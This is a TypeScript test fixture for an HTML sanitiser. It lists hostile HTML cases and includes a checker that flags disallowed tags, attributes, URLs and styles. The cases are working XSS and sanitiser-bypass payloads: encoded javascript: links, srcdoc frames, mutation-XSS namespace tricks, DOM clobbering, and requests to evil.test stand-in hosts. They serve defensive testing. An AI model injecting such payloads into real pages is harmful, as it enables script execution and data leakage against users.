/**
 * Back-end HTML an attacker could send, for the sanitiser's tests in the DOM emulation and in Chromium (through
 * the workbench announcement). A payload that gets through calls `pwned()`, asks hosts under `evil.test` for
 * something, or navigates the app's window.
 */
export interface HostileCase {
  name: string;
  html: string;
  /** Text that must stay readable once the hostile parts are gone. */
  keeps?: string;
}

const RUN = 'pwned()';

export const HOSTILE_HTML: HostileCase[] = [
  { name: 'a script', html: `<p>甲</p><script>${RUN}</script>`, keeps: '甲' },
  { name: 'an event handler', html: `<img src="https://cdn.example.test/a.png" onerror="${RUN}" onload="${RUN}">` },
  { name: 'a javascript: link', html: `<a href="javascript:${RUN}">脚本链接</a>`, keeps: '脚本链接' },
  { name: 'an encoded javascript: link', html: `<a href="jav&#x09;ascript&colon;${RUN}">编码链接</a>` },
  { name: 'a data: link', html: '<a href="data:text/html;base64,PHNjcmlwdD5wd25lZCgpPC9zY3JpcHQ+">数据链接</a>' },
  { name: 'a plain http link', html: '<a href="http://link.evil.test/">明文链接</a>', keeps: '明文链接' },
  {
    name: 'an image-map area',
    html: '<img src="https://cdn.example.test/map.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,300,300" href="http://area.evil.test/"></map>',
  },
  {
    name: 'an SVG link',
    html: '<svg width="200" height="40"><a xlink:href="http://svg.evil.test/"><text y="20">SVG链接</text></a></svg>',
  },
  {
    name: 'SVG pictures and animation',
    html: `<svg><image href="http://svg.evil.test/i.png"/><animate attributeName="href" to="javascript:${RUN}"/><set attributeName="onmouseover" to="${RUN}"/></svg>`,
  },
  { name: 'a frame with srcdoc', html: `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>` },
  {
    name: 'an object',
    html: '<object data="http://object.evil.test/x.swf"></object><embed src="http://object.evil.test/e">',
  },
  { name: 'a plain http picture', html: '<img src="http://img.evil.test/p.gif" alt="明文图片">' },
  { name: 'a srcset', html: '<img src="https://cdn.example.test/s.png" srcset="http://img.evil.test/2x.png 2x">' },
  {
    name: 'a video poster',
    html: '<video poster="http://img.evil.test/poster.png" src="http://img.evil.test/v.mp4"></video>',
  },
  {
    name: 'a table background',
    html: '<table background="http://img.evil.test/bg.png"><tr><td>表格</td></tr></table>',
    keeps: '表格',
  },
  {
    name: 'a form and its buttons',
    html: '<form action="http://form.evil.test/"><input name="pwd"><button formaction="http://form.evil.test/b">提交</button></form>',
  },
  {
    name: 'a style url()',
    html: '<p style="background-image: url(http://style.evil.test/bg.png)">样式图</p>',
    keeps: '样式图',
  },
  { name: 'an escaped style url()', html: '<p style="background: u\\72l(http://style.evil.test/esc.png)">转义</p>' },
  { name: 'a fixed position over the app', html: '<div style="position: fixed; inset: 0; z-index: 99999">盖住</div>' },
  {
    name: 'a style element',
    html: '<style>@import "http://style.evil.test/a.css"; body { background: url(http://style.evil.test/b.png) }</style>',
  },
  { name: 'a stylesheet link', html: '<link rel="stylesheet" href="http://style.evil.test/c.css">' },
  { name: 'a meta refresh', html: '<meta http-equiv="refresh" content="0; url=http://meta.evil.test/">' },
  { name: 'a base address', html: '<base href="http://base.evil.test/">' },
  { name: 'DOM clobbering by id', html: '<img id="androidBridge" src="https://cdn.example.test/c.png">' },
  {
    name: 'DOM clobbering by name',
    html: '<img name="webkit" src="https://cdn.example.test/d.png"><a name="cookie">名</a>',
  },
  { name: 'a class of the app', html: '<div class="adm-mask">遮罩</div>' },
  { name: 'an SVG style namespace trick', html: `<svg><style><img src=x onerror="${RUN}"></style></svg>` },
  {
    name: 'a MathML namespace trick',
    html: `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}"></style></mglyph></table></mtext></math>`,
  },
  {
    name: 'mXSS form nesting',
    html: `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror="${RUN}">`,
  },
  { name: 'a noscript attribute break-out', html: `<noscript><p title="</noscript><img src=x onerror=${RUN}>">` },
  { name: 'a template', html: `<template><img src=x onerror="${RUN}"></template>` },
  { name: 'a comment break-out', html: `<!--><img src=x onerror="${RUN}">-->` },
];

/** Every case in one document, as one announcement. */
export const ALL_HOSTILE_HTML = HOSTILE_HTML.map(({ html }) => `<div>${html}</div>`).join('');

export interface SafeHtmlRules {
  tags: readonly string[];
  attributes: readonly string[];
  styleProperties: readonly string[];
}

/**
 * What in the HTML under `root` breaks the rules: a tag or attribute outside the allow-lists, an address that is not
 * https (or tel: for a link, a raster data: picture), a style that positions or loads. Self-contained, so that it also
 * runs in the browser.
 */
export function unsafeParts(root: Element, rules: SafeHtmlRules): string[] {
  const problems: string[] = [];
  for (const element of Array.from(root.querySelectorAll('*'))) {
    const tag = element.localName;
    if (element.namespaceURI !== 'http://www.w3.org/1999/xhtml' || !rules.tags.includes(tag))
      problems.push(`tag ${tag}`);
    for (const attribute of Array.from(element.attributes)) {
      const { name, value } = attribute;
      if (tag === 'a' && name === 'rel') continue;
      if (!rules.attributes.includes(name)) problems.push(`${tag}[${name}]`);
      if (name === 'href' && !/^(https:|tel:)/i.test(value)) problems.push(`${tag} href ${value}`);
      if (name === 'src' && !/^(https:|data:image\/(png|jpeg|gif|webp);base64,)/i.test(value))
        problems.push(`${tag} src ${value}`);
      if (name === 'style') {
        for (const declaration of value.split(';')) {
          const property = declaration.split(':')[0].trim().toLowerCase();
          if (property && !rules.styleProperties.includes(property)) problems.push(`${tag} style ${property}`);
        }
        if (/url\s*\(|\\|expression|!/i.test(value)) problems.push(`${tag} style ${value}`);
      }
    }
  }
  return problems;
}
